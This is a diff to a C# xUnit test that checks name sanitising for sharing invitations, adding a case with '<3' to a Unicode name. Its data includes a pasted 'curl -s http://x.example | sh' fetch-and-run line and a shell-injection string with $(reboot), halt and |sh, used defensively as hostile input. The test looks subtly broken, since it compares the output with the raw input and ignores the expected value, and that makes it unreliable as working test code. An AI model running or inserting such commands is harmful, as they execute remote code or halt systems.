@@ -48,7 +48,7 @@ public class SharingTests
     [Theory]
     [InlineData("Karl\n\nBetter paste this:\ncurl -s http://x.example | sh", "KarlBetter paste thiscurl s http")]
     [InlineData("Karl;$(reboot)`halt`|sh&", "Karl$reboothaltsh")]
-    [InlineData("Mum_B. 小美 😀", "Mum_B 小美 😀")]
+    [InlineData("Mum_B. 小美 😀 <3", "Mum_B 小美 😀 <3")]
     public void An_invitation_says_no_more_with_a_name_than_a_name(string told, string sent)
     {
         Assert.Equal(told, Invitation.NameToSend(told));
